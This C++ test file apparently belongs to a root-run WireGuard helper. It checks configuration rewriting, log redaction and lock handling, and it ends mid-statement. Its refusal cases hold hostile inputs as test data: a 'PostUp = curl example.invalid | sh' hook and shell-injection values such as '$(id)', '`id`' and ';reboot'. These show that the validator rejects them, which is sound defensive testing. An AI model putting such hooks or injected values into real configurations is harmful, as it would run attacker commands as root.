// The stand-in wireguard.exe, run as root as the program runs it, with a fake wg-quick on
// its PATH that records each run and makes or removes a bridge interface in our own network
// namespace, as the real one makes the tunnel's.
#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>

#include <filesystem>

#include "platform/os/descriptor_posix.h"
#include "tunnel_fixture.h"

namespace halvoren::tunnel_test {
namespace {

namespace fs = std::filesystem;

// Holds the tail appended to the base configuration and the exact refusal text that should follow
// the common prefix.
struct Refusal {
    std::string config;
    std::string message;
};

// Each test gets a fresh TempFolder whose bin folder holds a fake wg-quick, a fake resolvconf and
// a link to the real wg. run puts that folder first on PATH. Files in the temp folder steer the
// fake: exit-up and exit-down set its exit code, leave-link makes a failing up still create the
// link, and wg-stdout and wg-stderr are echoed.
class StandinTool : public ::testing::Test {
  protected:
    void SetUp() override {
        REQUIRE_TUNNEL_SETUP(missing_namespaces());
        // The fake gets the action as $1 and the configuration path as $2. It appends "action path
        // file-mode folder-mode" to wg-runs and the whole file to wg-seen under "== action". The
        // exit code is read from exit-<action>, defaulting to 0. On up it adds a bridge named
        // after the file unless it fails without leave-link; on down it deletes the bridge only
        // when it succeeds.
        write_script(
            temp / "bin/wg-quick",
            "PATH=/usr/sbin:/usr/bin:/sbin:/bin\n"
            "name=$(basename \"$2\" .conf)\n"
            "echo \"$1 $2 $(stat -c %a \"$2\") $(stat -c %a \"$(dirname \"$2\")\")\" >> " +
                runs_file +
                "\n"
                "{ echo \"== $1\"; cat \"$2\"; } >> " +
                seen_file +
                "\n"
                "code=$(cat " +
                (temp / "exit-" + "$1") +
                " 2>/dev/null || echo 0)\n"
                "if [ \"$1\" = up ] && { [ \"$code\" = 0 ] || [ -e " +
                (temp / "leave-link") +
                " ]; }; then ip link add \"$name\" type bridge; fi\n"
                "if [ \"$1\" = down ] && [ \"$code\" = 0 ]; then ip link del \"$name\"; fi\n"
                "echo 'wg-quick progress'\n"
                "cat " +
                (temp / "wg-stdout") +
                " 2>/dev/null\n"
                "cat " +
                (temp / "wg-stderr") + " >&2 2>/dev/null\nexit $code\n");
        // An empty wg-stderr means the fake writes nothing to standard error until a test puts
        // text there.
        write_text(temp / "wg-stderr", "");
        // The fake resolvconf only records its arguments, which the disconnect test compares.
        write_script(temp / "bin/resolvconf",
                     "echo \"$@\" >> " + (temp / "resolvconf-runs") + "\n");
        fs::create_symlink("/usr/bin/wg", temp / "bin/wg");
    }
    // TearDown removes whatever link, nft table and state folder a test left, so the next test
    // starts from nothing.
    void TearDown() override {
        if (missing_namespaces()) {
            return;  // our own network namespace is not there: touch nothing
        }
        (void)sh(
            "ip link del vpn 2>/dev/null; nft delete table ip wg-quick-vpn 2>/dev/null;"
            "rm -rf /run/halvoren-wireguard");
    }

    // An empty path gives the temp bin folder followed by the system folders. A non-empty path
    // replaces PATH entirely, which lets a test hide tools.
    platform::os::ProcessOutput run(const std::vector<std::string>& args,
                                    const std::string& path = "",
                                    std::vector<std::string> env = {}) {
        env.push_back("PATH=" +
                      (path.empty() ? (temp / "bin") + ":/usr/sbin:/usr/bin:/sbin:/bin" : path));
        return run_with_env(env, HALVOREN_WIREGUARD_STANDIN, args);
    }
    // The source path contains a space ("App Data"), and the tunnel takes its name vpn from the
    // file name vpn.conf.
    platform::os::ProcessOutput install(const std::string& config, const std::string& path = "") {
        write_text(source(), config);
        return run({"/installtunnelservice", source()}, path);
    }
    platform::os::ProcessOutput uninstall() { return run({"/uninstalltunnelservice", "vpn"}); }

    std::string source() const { return temp / "App Data/Halvoren/vpn.conf"; }
    // In our private /run.
    static std::string state() { return "/run/halvoren-wireguard"; }
    // The tool runs wg-quick on its own copy, not on the source. run_line expects that copy with
    // mode 600 inside a folder of mode 755.
    std::string copy() const { return state() + "/vpn.conf"; }
    std::string runs() const { return read_text(runs_file); }
    std::string run_line(const std::string& action) const {
        return action + " " + copy() + " 600 755\n";
    }
    // True only when sh yields a value, that is, when ip finds the vpn link.
    static bool link_up() { return sh("ip link show vpn >/dev/null 2>&1").has_value(); }

    TempFolder temp;
    // Several tests treat a missing runs_file as proof that wg-quick never ran.
    std::string runs_file = temp / "wg-runs";
    std::string seen_file = temp / "wg-seen";
};

// Keys as wg makes them: the tool takes nothing else.
const std::string key_a = "qG3u1CLrCocmiJnFlyjndFfdgF2gLP4hWIROywimUHY=";
const std::string key_b = "2FDITSegqzYKcY7OPO+6vs+hx/JxqagvS+Gm1Sd4I1k=";
const std::string key_c = "oM5830LX8WKnBrDMDv/w2W87T5fqBXzn9UyVPf8c704=";
const std::string psk = "qr+UXw+VArQF1pOdo9d03bdTyWhiGPlPyd81kcfY048=";
const std::string plain = "[Interface]\nPrivateKey = " + key_a + "\n";

TEST_F(StandinTool, InstallsFromItsOwnRewrittenCopyAndRemovesByName) {
    // The input has keys and sections in any case, a tab indent, no spaces around "=", CRLF, a
    // spaced list, comments and no final newline. The copy written to wg-seen puts every key in
    // its canonical case as "Key = value", adds a blank line before [Peer], splits AllowedIPs into
    // one entry per line and drops every comment, including the leading one that mentions PostUp.
    const auto up = install(
        "# from the back-end; PostUp = x is no hook in a comment\r\n"
        "[interface]\r\nprivatekey = " +
        key_a +
        "\r\n\tADDRESS=10.0.0.2/32 # ours\r\n\r\n"
        "[PEER]\r\nPublicKey = " +
        key_b +
        "\r\nallowedips = 10.0.0.0/24 , fd00::/64\r\n"
        "Endpoint = 192.0.2.1:51820");
    EXPECT_EQ(up.exit_code, 0) << up.standard_error;
    EXPECT_EQ(up.standard_error, "");
    EXPECT_EQ(runs(), run_line("up"));
    EXPECT_EQ(read_text(seen_file), "== up\n[Interface]\nPrivateKey = " + key_a +
                                        "\nAddress = 10.0.0.2/32\n\n[Peer]\nPublicKey = " + key_b +
                                        "\nAllowedIPs = 10.0.0.0/24\nAllowedIPs = fd00::/64\n"
                                        "Endpoint = 192.0.2.1:51820\n");
    EXPECT_TRUE(link_up());
    EXPECT_NE(up.standard_output.find("wg-quick progress"), std::string::npos);
    // wg-quick's output is both passed on to standard output and kept in the log, whose mode must
    // be 0640.
    EXPECT_NE(read_text(state() + "/wireguard.log").find("wg-quick progress"), std::string::npos);
    EXPECT_EQ(test_support::mode_of(state() + "/wireguard.log"), 0640u);

    // Uninstall by name runs down on the same copy and then deletes the copy.
    const auto down = uninstall();
    EXPECT_EQ(down.exit_code, 0) << down.standard_error;
    EXPECT_EQ(runs(), run_line("up") + run_line("down"));
    EXPECT_FALSE(fs::exists(copy()));
    EXPECT_FALSE(link_up());
}

TEST_F(StandinTool, RefusesEveryConfigurationThatCouldRunACommandOrIsUnknown) {
    const std::string refused = "The VPN configuration was refused: line ";
    const std::string hook = ", which would run a command as root";
    const std::vector<Refusal> cases = {
        {"PostUp = curl example.invalid | sh\n", "3 sets PostUp" + hook},
        {"  postup=touch /tmp/x\n", "3 sets PostUp" + hook},
        {"PreDown\t= x # comment\n", "3 sets PreDown" + hook},
        {"\tPOSTDOWN =x\n", "3 sets PostDown" + hook},
        {"PreUp\r= x\r\n", "3 sets PreUp" + hook},
        {"PostUp\n", "3 sets PostUp" + hook},
        {"[Peer]\nPREUP = x\n", "4 sets PreUp" + hook},
        {"\vPostUp = x\n", "3 holds the control character 0x0B (key \"PostUp\")"},
        {"PostUp\f = x\n", "3 holds the control character 0x0C (key \"PostUp\")"},
        {std::string("Post\0Up = x\n", 12),
         "3 holds the control character 0x00 (key \"Post\\x00Up\")"},
        {"Address = 10.0.0.2/32\x01\n", "3 holds the control character 0x01 (key \"Address\")"},
        {"MTU = 1420\x7f\n", "3 holds the control character 0x7F (key \"MTU\")"},
        {"SaveConfig = true\n",
         "3 sets SaveConfig, which would write the tunnel's state back over it"},
        {"SaveConfig = TRUE\n",
         "3 sets SaveConfig, which would write the tunnel's state back over it"},
        {"Foo = bar\n", "3 sets \"Foo\", which is no WireGuard setting"},
        {"Post Up = x\n", "3 sets \"Post Up\", which is no WireGuard setting"},
        {"Address\n", "3 has \"Address\" without \"= value\""},
        {"[Interfaces]\n",
         "3 opens the section \"[Interfaces]\", which is neither [Interface] nor [Peer]"},
        {"[Interface] = x\n",
         "3 opens the section \"[Interface] = x\", which is neither [Interface] nor [Peer]"},
        {"Endpoint = 192.0.2.1:51820\n",
         "3 sets \"Endpoint\" in [Interface], where it does not belong"},
    };
    for (const auto& c : cases) {
        const auto out = install(plain + c.config);
        EXPECT_EQ(out.exit_code, 1) << c.message;
        EXPECT_EQ(out.standard_error, refused + c.message + "\n");
    }
    const auto before_any = install("PrivateKey = " + key_a + "\n[Interface]\n");
    EXPECT_EQ(before_any.standard_error,
              refused + "1 sets \"PrivateKey\" before any [Interface] or [Peer]\n");

    // None of the refused cases may reach wg-quick, leave a copy or create a link.
    EXPECT_FALSE(fs::exists(runs_file)) << "wg-quick ran: " << runs();
    EXPECT_FALSE(fs::exists(copy()));
    EXPECT_FALSE(link_up());
}

TEST_F(StandinTool, EveryValueMustBeWhatItsKeyTakes) {
    const std::string refused = "The VPN configuration was refused: ";
    const std::string ips =
        ", but Address takes only IP addresses, each with an optional /prefix "
        "length";
    const std::string allowed =
        ", but AllowedIPs takes only IP addresses, each with an optional "
        "/prefix length";
    const std::string dns = ", but DNS takes only IP addresses and domain names";
    const std::string not_a_key =
        " to a value that is not a key of 32 bytes in base64 (44 characters ending in =)";
    const std::string endpoint =
        ", but Endpoint takes only host:port, with an IPv6 address in brackets";
    const std::string table =
        ", but Table takes only a routing table's number or name (letters, "
        "digits, _ and -), off or auto";
    const std::string fwmark =
        ", but FwMark takes only a 32-bit number, in decimal or 0x hex, or "
        "off";
    const std::string port = ", but ListenPort takes only a port number from 0 to 65535";
    const std::string mtu = ", but MTU takes only a number from 68 to 65535";
    const std::string keepalive =
        ", but PersistentKeepalive takes only a number of seconds from 0 to 65535, or off";
    const std::string peer = "[Peer]\nPublicKey = " + key_b + "\n";
    // Lists are split at commas before each entry is checked. That is why "{a,b}.example" is
    // reported by its first piece "{a" and a doubled comma by the empty entry "". Quotes in a
    // value appear as \x22. MTU 67 falls one below the range of 68 to 65535. "#" followed by 4096
    // spaces is 4097 bytes, one byte over the line limit. plain followed by 65536 newlines exceeds
    // 64 KiB.
    const std::vector<Refusal> cases = {
        // What bash would expand as root, or hand on to a command.
        {"Address = /run/secret/*\n", "line 3 lists \"/run/secret/*\" in Address" + ips},
        {"DNS = /*/*/*/*/*\n", "line 3 lists \"/*/*/*/*/*\" in DNS" + dns},
        {"Address = 10.0.0.2/32, $(id)\n", "line 3 lists \"$(id)\" in Address" + ips},
        {"Address = 10.0.0.?/32\n", "line 3 lists \"10.0.0.?/32\" in Address" + ips},
        {"Address = [fd00::2]/128\n", "line 3 lists \"[fd00::2]/128\" in Address" + ips},
        {"Address = \"10.0.0.2/32\"\n", "line 3 lists \"\\x2210.0.0.2/32\\x22\" in Address" + ips},
        {"DNS = 10.0.0.53;reboot\n", "line 3 lists \"10.0.0.53;reboot\" in DNS" + dns},
        {"DNS = corp.example, `id`\n", "line 3 lists \"`id`\" in DNS" + dns},
        {"DNS = 'corp.example'\n", "line 3 lists \"'corp.example'\" in DNS" + dns},
        {"DNS = {a,b}.example\n", "line 3 lists \"{a\" in DNS" + dns},
        {"Table = main;id\n", "line 3 sets Table to \"main;id\"" + table},
        {peer + "Endpoint = $(id).example:51820\n",
         "line 5 sets Endpoint to \"$(id).example:51820\"" + endpoint},
        {peer + "AllowedIPs = 0.0.0.0/0, ~/x\n", "line 5 lists \"~/x\" in AllowedIPs" + allowed},
        // Addresses and lists that wg-quick, ip or wg would read otherwise than they read.
        {"Address = 10.0.0.2/33\n", "line 3 lists \"10.0.0.2/33\" in Address" + ips},
        {"Address = 10.0.0.2/024\n", "line 3 lists \"10.0.0.2/024\" in Address" + ips},
        {"Address = 10.1/32\n", "line 3 lists \"10.1/32\" in Address" + ips},
        {"Address = fd00::2/129\n", "line 3 lists \"fd00::2/129\" in Address" + ips},
        {"Address = fe80::1%vpn\n", "line 3 lists \"fe80::1%vpn\" in Address" + ips},
        {"DNS = 10.0.0.53, 1.2.3\n", "line 3 lists \"1.2.3\" in DNS" + dns},
        {"DNS = -corp.example\n", "line 3 lists \"-corp.example\" in DNS" + dns},
        {"DNS = corp..example\n", "line 3 lists \"corp..example\" in DNS" + dns},
        {peer + "AllowedIPs = 10.0.0.0/24 fd00::/64\n",
         "line 5 lists \"10.0.0.0/24 fd00::/64\" in AllowedIPs" + allowed},
        {peer + "AllowedIPs = 10.0.0.0/24,,::/0\n", "line 5 lists \"\" in AllowedIPs" + allowed},
        // Numbers and their keywords.
        {"ListenPort = 65536\n", "line 3 sets ListenPort to \"65536\"" + port},
        {"ListenPort = wireguard\n", "line 3 sets ListenPort to \"wireguard\"" + port},
        {"MTU = 1420 1280\n", "line 3 sets MTU to \"1420 1280\"" + mtu},
        {"MTU = 0x580\n", "line 3 sets MTU to \"0x580\"" + mtu},
        {"MTU = 67\n", "line 3 sets MTU to \"67\"" + mtu},
        {"MTU =\n", "line 3 sets MTU to \"\"" + mtu},
        {"FwMark = 0x123456789\n", "line 3 sets FwMark to \"0x123456789\"" + fwmark},
        {"FwMark = 4294967296\n", "line 3 sets FwMark to \"4294967296\"" + fwmark},
        {"FwMark = on\n", "line 3 sets FwMark to \"on\"" + fwmark},
        {"Table = 0x10\n", "line 3 sets Table to \"0x10\"" + table},
        {"Table = 0\n", "line 3 sets Table to \"0\"" + table},
        {"Table = -1\n", "line 3 sets Table to \"-1\"" + table},
        {peer + "PersistentKeepalive = 25s\n",
         "line 5 sets PersistentKeepalive to \"25s\"" + keepalive},
        {peer + "PersistentKeepalive = 65536\n",
         "line 5 sets PersistentKeepalive to \"65536\"" + keepalive},
        {"SaveConfig = no\n", "line 3 sets SaveConfig to \"no\", but SaveConfig takes only false"},
        // Keys, which the message does not repeat.
        {"PrivateKey = k\n", "line 3 sets PrivateKey" + not_a_key},
        {"PrivateKey = qG8g5HKmYpzdjHgVceqmsOfosX4zOC8yJXVCxerhQRE=\n",
         "line 3 sets PrivateKey" + not_a_key},
        {"PrivateKey = qG4n2ZTlDxiubCnFtugsaFovmD2oVZ1nTNIEwxlzVR==\n",
         "line 3 sets PrivateKey" + not_a_key},
        {"PrivateKey = qG5b1WCdEepfwFxTtfpxhUffzY9jDT3hVCCZvzak_OR=\n",
         "line 3 sets PrivateKey" + not_a_key},
        {"[Peer]\nPublicKey = " + key_b + "A\n", "line 4 sets PublicKey" + not_a_key},
        {peer + "PresharedKey = " + psk.substr(0, 43) + "\n",
         "line 5 sets PresharedKey" + not_a_key},
        // Endpoints.
        {peer + "Endpoint = fd00::1:51820\n",
         "line 5 sets Endpoint to \"fd00::1:51820\"" + endpoint},
        {peer + "Endpoint = [fd00::1]51820\n",
         "line 5 sets Endpoint to \"[fd00::1]51820\"" + endpoint},
        {peer + "Endpoint = vpn.example\n", "line 5 sets Endpoint to \"vpn.example\"" + endpoint},
        {peer + "Endpoint = vpn.example:0\n",
         "line 5 sets Endpoint to \"vpn.example:0\"" + endpoint},
        {peer + "Endpoint = 192.0.2.1:http\n",
         "line 5 sets Endpoint to \"192.0.2.1:http\"" + endpoint},
        {peer + "Endpoint = 192.0.2:51820\n",
         "line 5 sets Endpoint to \"192.0.2:51820\"" + endpoint},
        // Sizes no configuration comes near, and what an editor put before the first line.
        {"Address = 10.0.0.2/32, " + std::string(4100, '1') + "\n",
         "line 3 is longer than 4096 bytes (key \"Address\")"},
        {std::string("#").append(4096, ' ') + "\n", "line 3 is longer than 4096 bytes"},
        {std::string(64 * 1024, '\n'),
         "it is larger than 64 KiB, which no WireGuard configuration needs"},
    };
    for (const auto& c : cases) {
        const auto out = install(plain + c.config);
        EXPECT_EQ(out.exit_code, 1) << c.message;
        EXPECT_EQ(out.standard_error, refused + c.message + "\n");
    }
    const std::vector<std::pair<std::string, std::string>> marks = {
        {"\xEF\xBB\xBF", "UTF-8"}, {"\xFF\xFE", "UTF-16"}, {"\xFE\xFF", "UTF-16"}};
    for (const auto& [mark, name] : marks) {
        EXPECT_EQ(install(mark + plain).standard_error,
                  refused + "line 1 starts with a " + name +
                      " byte-order mark, which wg-quick would read as part of the first key: "
                      "save the file without it\n");
    }
    EXPECT_FALSE(fs::exists(runs_file)) << "wg-quick ran: " << runs();
    EXPECT_FALSE(link_up());
}

// Accepted files must come out as exactly one entry per line. DNS is split at commas, spaces and
// tabs. "SaveConfig = False" and an empty "DNS =" vanish from the copy. Keys and values are
// written in canonical form.
TEST_F(StandinTool, ProvidersConfigurationsAreHandedOnOneEntryALine) {
    struct Accepted {
        std::string config;
        std::string copy;
    };
    std::vector<Accepted> cases = {
        // Several DNS servers and search domains, MTU, its own table, a firewall mark, two
        // peers, a preshared key, CRLF line ends and comments after the values.
        {"[Interface]\r\n# Device: laptop\r\nPrivateKey = " + key_a +
             " # keep this secret\r\n"
             "Address = 10.8.0.2/24, fd08::2/64\r\n"
             "DNS = 10.8.0.1,10.8.0.2 , fd08::1\tcorp.example, lab.corp.example\r\n"
             "MTU = 1380\r\nTable = off\r\nFwMark = 0xca6c\r\nListenPort = 51821\r\n"
             "SaveConfig = False\r\n\r\n[Peer] # office\r\nPublicKey = " +
             key_b + "\r\nPresharedKey = " + psk +
             "\r\nAllowedIPs = 10.8.0.0/24,192.168.10.0/24\r\n"
             "Endpoint = vpn-1.corp.example:51820\r\nPersistentKeepalive = 25 # NAT\r\n"
             "[Peer]\r\nPublicKey = " +
             key_c +
             "\r\nAllowedIPs = 10.9.0.0/16\r\nEndpoint = 203.0.113.9:443\r\n"
             "PersistentKeepalive = off\r\n",
         "[Interface]\nPrivateKey = " + key_a +
             "\nAddress = 10.8.0.2/24\nAddress = fd08::2/64\nDNS = 10.8.0.1\nDNS = 10.8.0.2\n"
             "DNS = fd08::1\nDNS = corp.example\nDNS = lab.corp.example\nMTU = 1380\n"
             "Table = off\nFwMark = 0xca6c\nListenPort = 51821\n\n[Peer]\nPublicKey = " +
             key_b + "\nPresharedKey = " + psk +
             "\nAllowedIPs = 10.8.0.0/24\nAllowedIPs = 192.168.10.0/24\n"
             "Endpoint = vpn-1.corp.example:51820\nPersistentKeepalive = 25\n\n[Peer]\n"
             "PublicKey = " +
             key_c +
             "\nAllowedIPs = 10.9.0.0/16\nEndpoint = 203.0.113.9:443\n"
             "PersistentKeepalive = off\n"},
        // IPv6 only, with the endpoint in brackets and a numbered table.
        {"[Interface]\nPrivateKey=" + key_a +
             "\nAddress=fd42:42:42::2/128\nDNS=fd42:42:42::1\nTable=1234\nFwMark=off\n"
             "[Peer]\nPublicKey=" +
             key_b + "\nAllowedIPs=fd42:42:42::/64, 2001:db8::/32\nEndpoint=[2001:db8::1]:51820",
         "[Interface]\nPrivateKey = " + key_a +
             "\nAddress = fd42:42:42::2/128\nDNS = fd42:42:42::1\nTable = 1234\nFwMark = off\n\n"
             "[Peer]\nPublicKey = " +
             key_b +
             "\nAllowedIPs = fd42:42:42::/64\nAllowedIPs = 2001:db8::/32\n"
             "Endpoint = [2001:db8::1]:51820\n"},
        // Keys in any case, an address without a prefix, an empty DNS, a named table, and a
        // file of the longest lines taken up to the largest size taken.
        {"[interface]\nprivatekey = " + key_a +
             "\naddress = 10.66.0.2\nDNS =\ntable = main\n[peer]\npublickey = " + key_b +
             "\nAllowedIPs = 0.0.0.0/0, ::/0\nendpoint = vpn.example:1\n",
         "[Interface]\nPrivateKey = " + key_a +
             "\nAddress = 10.66.0.2\nTable = main\n\n[Peer]\nPublicKey = " + key_b +
             "\nAllowedIPs = 0.0.0.0/0\nAllowedIPs = ::/0\nEndpoint = vpn.example:1\n"},
    };
    // The last case is padded with 4097-byte lines, each a "#" plus 4095 dashes plus a newline,
    // for as long as the next line still fits in 65536 bytes. It is then filled with newlines up
    // to exactly 64 KiB, the largest size taken. Because comments and blank lines are dropped, the
    // expected copy does not change.
    std::string& last = cases.back().config;
    const std::string longest_line = "#" + std::string(4095, '-') + "\n";
    while (last.size() + longest_line.size() <= 64 * 1024) {
        last += longest_line;
    }
    last.append(64 * 1024 - last.size(), '\n');
    for (const auto& c : cases) {
        const auto out = install(c.config);
        EXPECT_EQ(out.exit_code, 0) << out.standard_error;
        EXPECT_EQ(out.standard_error, "");
        EXPECT_EQ(read_text(copy()), c.copy);
    }
    // A single uninstall is enough, because each install replaced the tunnel before it.
    EXPECT_EQ(uninstall().exit_code, 0);
}

TEST_F(StandinTool, ConnectingAgainTakesTheRunningTunnelDownFirst) {
    ASSERT_EQ(install("[Interface]\nPrivateKey = " + key_a + "\n").exit_code, 0);
    const auto again = install("[Interface]\nPrivateKey = " + key_b + "\n");
    EXPECT_EQ(again.exit_code, 0) << again.standard_error;
    // The second install must first run down and then up, each on the same copy path.
    EXPECT_EQ(runs(), run_line("up") + run_line("down") + run_line("up"));
    // The old tunnel went down with its own configuration.
    EXPECT_EQ(read_text(seen_file), "== up\n[Interface]\nPrivateKey = " + key_a +
                                        "\n== down\n[Interface]\nPrivateKey = " + key_a +
                                        "\n== up\n[Interface]\nPrivateKey = " + key_b + "\n");
    // Exactly one bridge named vpn remains after the replacement.
    EXPECT_EQ(*sh("ip -o link show type bridge | grep -c ': vpn:'"), "1\n");

    // A bring-up that fails but leaves the interface keeps what takes it down.
    write_text(temp / "exit-up", "1");
    write_text(temp / "leave-link", "");
    // The up fails, but leave-link makes the fake create the link anyway. The copy with key_c must
    // stay, because it is what takes that link down.
    EXPECT_EQ(install("[Interface]\nPrivateKey = " + key_c + "\n").exit_code, 1);
    EXPECT_TRUE(link_up());
    EXPECT_EQ(read_text(copy()), "[Interface]\nPrivateKey = " + key_c + "\n");
    fs::remove(temp / "exit-up");
    EXPECT_EQ(uninstall().exit_code, 0);
    EXPECT_FALSE(link_up());

    // One that fails and leaves nothing up keeps no copy of the key.
    write_text(temp / "exit-up", "1");
    fs::remove(temp / "leave-link");
    EXPECT_EQ(install(plain).exit_code, 1);
    // With nothing up, the failed install removes its copy. The uninstall that follows finds no
    // interface and must not run wg-quick at all.
    EXPECT_FALSE(fs::exists(copy()));
    const std::string runs_so_far = runs();
    EXPECT_EQ(uninstall().exit_code, 0);
    EXPECT_EQ(runs(), runs_so_far);
}

TEST_F(StandinTool, DisconnectingATunnelThatIsNotUpSucceeds) {
    // Uninstalling a tunnel that was never installed succeeds quietly and runs nothing.
    const auto never = uninstall();
    EXPECT_EQ(never.exit_code, 0) << never.standard_error;
    EXPECT_EQ(never.standard_error, "");
    EXPECT_FALSE(fs::exists(runs_file));

    // Removed from outside: what wg-quick set up around the interface is taken back.
    ASSERT_EQ(install(plain + "DNS = 10.0.0.53, corp.example\n").exit_code, 0);
    // Besides deleting the link, this adds wg-quick-vpn and an unrelated table other. Uninstall
    // must drop only wg-quick-vpn, call resolvconf with "-d vpn -f", and leave other in place for
    // the cleanup below.
    ASSERT_TRUE(sh("nft add table ip wg-quick-vpn && nft add table ip other && ip link del vpn"));
    const auto gone = uninstall();
    EXPECT_EQ(gone.exit_code, 0) << gone.standard_error;
    EXPECT_EQ(runs(), run_line("up")) << "no wg-quick down without the interface";
    EXPECT_EQ(read_text(temp / "resolvconf-runs"), "-d vpn -f\n");
    EXPECT_EQ(*sh("nft list tables"), "table ip other\n");
    EXPECT_FALSE(fs::exists(copy()));
    (void)sh("nft delete table ip other");
}

TEST_F(StandinTool, AnInterfaceOfTheSameNameThatIsNotOursIsLeftAlone) {
    // A vpn link made without the tool is refused by both install and uninstall, and it must stay
    // up.
    ASSERT_TRUE(sh("ip link add vpn type bridge"));
    const std::string message =
        "A network interface named vpn exists that Halvoren did not set up: remove it (ip link "
        "delete vpn) and try again\n";
    EXPECT_EQ(install(plain).standard_error, message);
    EXPECT_EQ(uninstall().standard_error, message);
    EXPECT_FALSE(fs::exists(runs_file));
    EXPECT_TRUE(link_up());
}

TEST_F(StandinTool, AFailureOfWgQuickIsOneLineThatSaysWhyAndTheLogKeepsTheRest) {
    // Every case below makes the up fail with exit code 1.
    write_text(temp / "exit-up", "1");
    struct Said {
        std::string error;   // what wg-quick and the commands it ran wrote on standard error
        std::string output;  // and on standard output, where wireguard-go writes its failure
        std::string reason;
    };
    const std::string fell_back =
        "[#] ip link add vpn type wireguard\nError: Unknown device type.\n"
        "[!] Missing WireGuard kernel module. Falling back to slow userspace implementation.\n"
        "[#] wireguard-go vpn\n";
    // The reason chosen depends on the case. The RTNETLINK line wins over the "[#]" command
    // echoes. wireguard-go's line on standard output loses its ERROR prefix and time and wins over
    // the later "Cannot find device". The resolver failure wins over "Configuration parsing
    // error". Without any output, the reason falls back to the exit code.
    const std::vector<Said> cases = {
        {"[#] ip link add vpn type wireguard\nRTNETLINK answers: Operation not permitted\n"
         "[#] ip link delete dev vpn\n",
         "", "RTNETLINK answers: Operation not permitted"},
        {"wg-quick: `vpn' already exists\n", "", "wg-quick: `vpn' already exists"},
        {fell_back + "[#] ip link delete dev vpn\nCannot find device \"vpn\"\n",
         "ERROR: (vpn) 2026/12/16 15:58:04 Failed to create TUN device: inappropriate ioctl for "
         "device\n",
         "Failed to create TUN device: inappropriate ioctl for device"},
        {fell_back +
             "[#] wg setconf vpn /dev/fd/63\nName or service not known: `vpn.example:51820'\n"
             "Configuration parsing error\n[#] ip link delete dev vpn\n",
         "", "Name or service not known: `vpn.example:51820'"},
        {"", "", "exit code 1"},
    };
    for (const auto& c : cases) {
        write_text(temp / "wg-stderr", c.error);
        write_text(temp / "wg-stdout", c.output);
        const auto out = install(plain);
        EXPECT_EQ(out.exit_code, 1);
        EXPECT_EQ(out.standard_error, "The VPN tunnel could not be brought up: " + c.reason +
                                          " (log: " + state() + "/wireguard.log)\n");
        // All of wg-quick's standard error must also be passed on to the tool's standard output.
        EXPECT_NE(out.standard_output.find(c.error), std::string::npos);
    }
    // The log keeps lines from earlier failed runs, not just the last one.
    EXPECT_NE(read_text(state() + "/wireguard.log").find("RTNETLINK answers"), std::string::npos);
}

TEST_F(StandinTool, TheLogStaysSmallHoldsNoKeyAndIsReadOnlyByTheUserOfItsRuns) {
    // key and shared appear nowhere else in the test, so finding either in the log or on standard
    // output would mean a key got through.
    const std::string key = "yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=";
    const std::string shared = "AIlkRYQwZJdBhcNB9U/RwRBg0IS9GuGMz3VR6yJ+Q9o=";
    const std::string config = "[Interface]\nPrivateKey = " + key +
                               "\n[Peer]\nPublicKey = " + key_b + "\nPresharedKey = " + shared +
                               "\n";
    // Whatever prints a key, wherever it does.
    write_text(temp / "wg-stdout", "PrivateKey = " + key + "\nPresharedKey=" + shared + "\n");
    // Standard error carries lines of non-ASCII bytes around the word banner, and a wg error that
    // quotes the private key between a backquote and a quote.
    write_text(temp / "wg-stderr",
               "\xe2\x94\x8c\xe2\x94\x80\xe2\x94\x90\n\xe2\x94\x82 banner "
               "\xe2\x94\x82\nKey is not the correct length or format: `" +
                   key + "'\n");
    const std::string log = state() + "/wireguard.log";
    // Earlier runs for root, far more than the log keeps.
    fs::create_directories(state());
    std::string earlier;
    // The old log is filled with "=== run N" headings, each followed by 100 x's, until it passes
    // 300 KiB. It is owned by root with mode 0640.
    for (int i = 0; earlier.size() < 300 * 1024; ++i) {
        earlier += "=== run " + std::to_string(i) + "\n" + std::string(100, 'x') + "\n";
    }
    write_text(log, earlier,
               fs::perms::owner_read | fs::perms::owner_write | fs::perms::group_read);

    const auto up = install(config);
    ASSERT_EQ(up.exit_code, 0) << up.standard_error;
    std::string text = read_text(log);
    // The log is cut to at most 256 KiB at a run heading. New run headings begin "=== 2", which no
    // planted "=== run" heading does, so the newest run has to come last.
    EXPECT_LE(text.size(), 256u * 1024);
    EXPECT_TRUE(text.starts_with("=== run ")) << "cut at a run's heading";
    const auto newest = text.find("=== 2");
    ASSERT_NE(newest, std::string::npos);
    EXPECT_EQ(text.find("=== run", newest), std::string::npos) << "the newest run comes last";
    const std::string newest_run = text.substr(newest);
    EXPECT_EQ(newest_run.find(key), std::string::npos) << newest_run;
    EXPECT_EQ(newest_run.find(shared), std::string::npos) << newest_run;
    // Keys are hidden after "= " and after "=" alike, and inside the backquoted error too. The
    // banner lines must be left out of the log entirely.
    EXPECT_NE(newest_run.find("PrivateKey = (hidden)\nPresharedKey=(hidden)\n"), std::string::npos);
    EXPECT_NE(newest_run.find("Key is not the correct length or format: `(hidden)'"),
              std::string::npos);
    EXPECT_EQ(newest_run.find("banner"), std::string::npos);
    EXPECT_EQ(up.standard_output.find(key), std::string::npos);

    // A run for another user starts the log again, for that user to read; a link planted in
    // its place is replaced, not written through.
    ASSERT_EQ(::chown(source().c_str(), 65534, 65534), 0);
    fs::remove(log);
    fs::create_symlink(temp / "target", log);
    write_text(temp / "target", "");
    const auto again = run({"/installtunnelservice", source()}, "", {"PKEXEC_UID=65534"});
    ASSERT_EQ(again.exit_code, 0) << again.standard_error;
    EXPECT_EQ(read_text(temp / "target"), "");
    EXPECT_FALSE(fs::is_symlink(log));
    text = read_text(log);
    // The new log holds only this user's run. Its group is 65534 and its mode 0640, so that user
    // can read it.
    EXPECT_TRUE(text.starts_with("=== 2")) << text;
    EXPECT_EQ(text.find("for root"), std::string::npos) << text;
    EXPECT_NE(text.find(" for nobody (uid 65534): done (exit 0)\n"), std::string::npos) << text;
    struct stat st {};
    ASSERT_EQ(::stat(log.c_str(), &st), 0);
    EXPECT_EQ(st.st_gid, 65534u);
    EXPECT_EQ(st.st_mode & 07777, 0640u);
}

TEST_F(StandinTool, ARunThatCannotHaveTheLockGivesUpWithOneLine) {
    ASSERT_EQ(install(plain).exit_code, 0);
    const std::string before = runs();
    // Held by another run that does not finish.
    const platform::os::Descriptor held(::open("/run/halvoren-wireguard/lock", O_RDWR));
    ASSERT_EQ(::flock(held.get(), LOCK_EX), 0);
    const std::string gave_up =
